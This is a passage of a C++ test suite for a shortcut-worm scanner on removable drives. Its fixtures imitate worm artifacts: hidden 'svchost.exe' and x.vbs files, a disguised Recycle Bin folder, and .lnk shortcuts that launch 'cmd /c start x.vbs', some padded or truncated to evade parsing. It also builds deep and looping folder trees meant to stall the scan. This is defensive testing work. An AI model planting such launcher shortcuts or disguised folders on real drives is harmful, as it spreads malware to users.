    system.AddFile("e:\\RECYCLER\\svchost.exe", "program", kHiddenSystem);
    // The class in a UTF-16 desktop.ini, as Explorer writes one.
    std::string wide("\xFF\xFE", 2);
    // After the byte-order mark FF FE, each ASCII character is followed by a zero byte, which is
    // the same text in UTF-16 little-endian.
    for (const char c : std::string("[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n")) {
        wide += c;
        wide += '\0';
    }
    // Trash holds only this desktop.ini with the class, so it must be told from its contents.
    system.AddFile("e:\\Trash\\desktop.ini", wide);
    // 200 000 bytes that hold no class text, so Junk must not be reported.
    system.AddFile("e:\\Junk\\desktop.ini", std::string(200000, '\x9A'));
    system.AddFolder("e:\\RECYCLER.BIN"); // empty: no look-alike
    const auto before = Snapshot(system, "e:\\");
    Lines events;
    // Repair and unhiding are on, but no shortcut is a worm, so nothing may change.
    ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = false, .unhideItems = true}, &events);
    // Only RECYCLER, holding a hidden program, and Trash, carrying the class, are reported. The
    // real bin is not.
    EXPECT_EQ(events.lines, (std::vector<std::string>{"Recycle Bin Look-alike : e:\\RECYCLER",
                                                      "Recycle Bin Look-alike : e:\\Trash"}));
    EXPECT_EQ(Snapshot(system, "e:\\"), before);
}

// What an enemy lays to stop or steer the walk: a tree far deeper than
// the bound, a folder that lists itself through a link, more entries than
// the bound, shortcuts of whitespace, of 64 KB arguments and of an
// environment block cut short.
TEST(ScanBounds, TheWalkStopsAtItsBoundsAndSaysWhere) {
    {
        FakeSystem system;
        ProgramState state;
        system.AddDrive('e', kDriveRemovable);
        Path deep = "e:";
        // 300 plain folders named d, far past the depth bound, with the script at the bottom.
        for (int i = 0; i < 300; ++i) deep += "\\d";
        system.AddFile(deep + "\\x.vbs", "payload", kHiddenSystem);
        // The shortcut sits two levels down and names an x.vbs beside it, where there is none.
        system.AddFile("e:\\d\\d\\Docs.lnk", BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs"}));
        system.ResetCalls();
        Lines events;
        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
        Path stopped = "e:";
        // The stop names the first folder past the bound, kMostScanDepth + 1 d's below e:.
        for (int i = 0; i <= kMostScanDepth; ++i) stopped += "\\d";
        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : " + stopped}));
        // The root and the levels down to kMostScanDepth are listed, which makes kMostScanDepth +
        // 1 listings. The folder named in the stop line is not listed.
        EXPECT_EQ(system.Calls(Op::ListEverything), kMostScanDepth + 1);
    }
    {
        FakeSystem system;
        ProgramState state;
        system.AddDrive('e', kDriveRemovable);
        system.AddFolder("e:\\Loop");
        // Without the link attribute, "again" looks like a plain folder holding Loop's entries, so
        // only the depth bound ends the walk.
        system.AddLink("e:\\Loop\\again", "e:\\Loop", /*shown=*/false); // as Wine shows it
        system.AddFile("e:\\x.vbs", "payload", kHiddenSystem);
        // A shortcut whose only targets are whitespace.
        system.AddFile("e:\\Blank.lnk", BuildShellLink({.localPath = " \t ", .relativePath = "   "}));
        // 65 000 carets before the command.
        system.AddFile("e:\\Long.lnk", BuildShellLink({.localPath = kCmd,
                                                       .arguments = "/c " + std::string(65000, '^') + "start x.vbs"}));
        std::string cut = BuildShellLink({.localPath = kCmd, .expandable = "%ComSpec%", .arguments = "/c x.vbs"});
        // Cutting 300 bytes leaves the environment block and the terminal block short.
        cut.resize(cut.size() - 300); // the environment block runs off the end
        system.AddFile("e:\\Cut.lnk", cut);
        Lines events;
        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
        ASSERT_FALSE(events.lines.empty());
        // The last line is the stop, down the chain of again folders.
        EXPECT_TRUE(events.lines.back().starts_with("Scan Stopped At : e:\\Loop\\again\\again\\"));
        // The whitespace shortcut gives no line at all.
        for (const std::string& line : events.lines) EXPECT_EQ(line.find("Blank.lnk"), std::string::npos);
    }
    {
        FakeSystem system;
        ProgramState state;
        system.AddDrive('e', kDriveRemovable);
        // Eleven folders of 10 000 files each, 110 000 entries in all.
        for (int folder = 0; folder < 11; ++folder)
            for (int file = 0; file < 10000; ++file)
                system.AddFile("e:\\f" + std::to_string(folder) + "\\" + std::to_string(file) + ".txt");
        system.ResetCalls();
        Lines events;
        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
        // The only line is the stop, in e:\f9.
        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : e:\\f9"}));
        // The walk lists nothing after the stop: eleven listings in all, the root's included.
        EXPECT_EQ(system.Calls(Op::ListEverything), 11);
    }
}

// A drive whose e:\d\d\...\d goes 10 000 folders deep, with a hidden
// script at the bottom, answered from the pattern alone: the tree costs
// nothing to build and each listing costs what the walk asks for.
class DeepTree final : public FakeSystem {
public:
    static constexpr int kLevels = 10000;

    // Patterns of this tree are answered from their level alone, and any other pattern goes to the
    // base fake machine.
    bool ListEverything(const Path& pattern, const std::function<bool(const DirEntry&)>& visit) override {
        const int level = LevelOf(pattern);
        if (level < 0) return FakeSystem::ListEverything(pattern, visit);
        ++listings;
        // Each listing gives . and .. first. If visit asks to stop, the listing ends there and
        // still reports success.
        if (!visit({".", kAttrDirectory}) || !visit({"..", kAttrDirectory})) return true;
        // Above the bottom each level holds one hidden folder d, and the bottom holds only the
        // hidden, system x.vbs.
        if (level < kLevels) visit({"d", kAttrDirectory | kAttrHidden});
        else visit({"x.vbs", kAttrHidden | kAttrSystem});
        return true;
    }

    // Counts only this tree's listings, so a test can bound the walk's work.
    int listings = 0;

private:
    // The level "e:\d\...\d\*" lists (0 for "e:\*"), or -1 for another pattern.
    static int LevelOf(std::string_view pattern) {
        if (!pattern.starts_with("e:\\") || !pattern.ends_with("*")) return -1;
        // For example, "e:\d\d\*" passes the check above, and dropping its three leading
        // characters and one trailing one leaves "d\d\": four characters, level 2.
        pattern = pattern.substr(3, pattern.size() - 4);
        // An odd length can't be whole "d\" pairs, and more than kLevels pairs would be below the
        // tree's bottom.
        if (pattern.size() % 2 != 0 || pattern.size() / 2 > kLevels) return -1;
        for (std::size_t i = 0; i < pattern.size(); i += 2)
            if (pattern.substr(i, 2) != "d\\") return -1;
        return static_cast<int>(pattern.size() / 2);
    }
};

TEST(ScanBounds, ATreeTenThousandFoldersDeepStopsAtTheDepthBound) {
    Path stopped = "e:";
    for (int i = 0; i <= kMostScanDepth; ++i) stopped += "\\d";
    // Search and repair must stop at the same folder after the same number of listings.
    for (const bool onlySearch : {true, false}) {
        SCOPED_TRACE(onlySearch ? "only search" : "repair");
        DeepTree system;
        ProgramState state;
        system.AddDrive('e', kDriveRemovable);
        Lines events;
        ScanShortcutWorms(system, state, {.onlySearch = onlySearch, .makeBackup = false, .unhideItems = true},
                          &events);
        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : " + stopped}));
        EXPECT_EQ(system.listings, kMostScanDepth + 1);
    }
    // A fresh machine, with its listing count at zero.
    DeepTree system;
    system.AddDrive('e', kDriveRemovable);
    // JudgeArrival finds nothing here, since the script lies ten thousand levels down.
    EXPECT_TRUE(JudgeArrival(system, "e:\\").empty());
    EXPECT_EQ(system.listings, 2); // the root and its first level
}

} // namespace
} // namespace rs
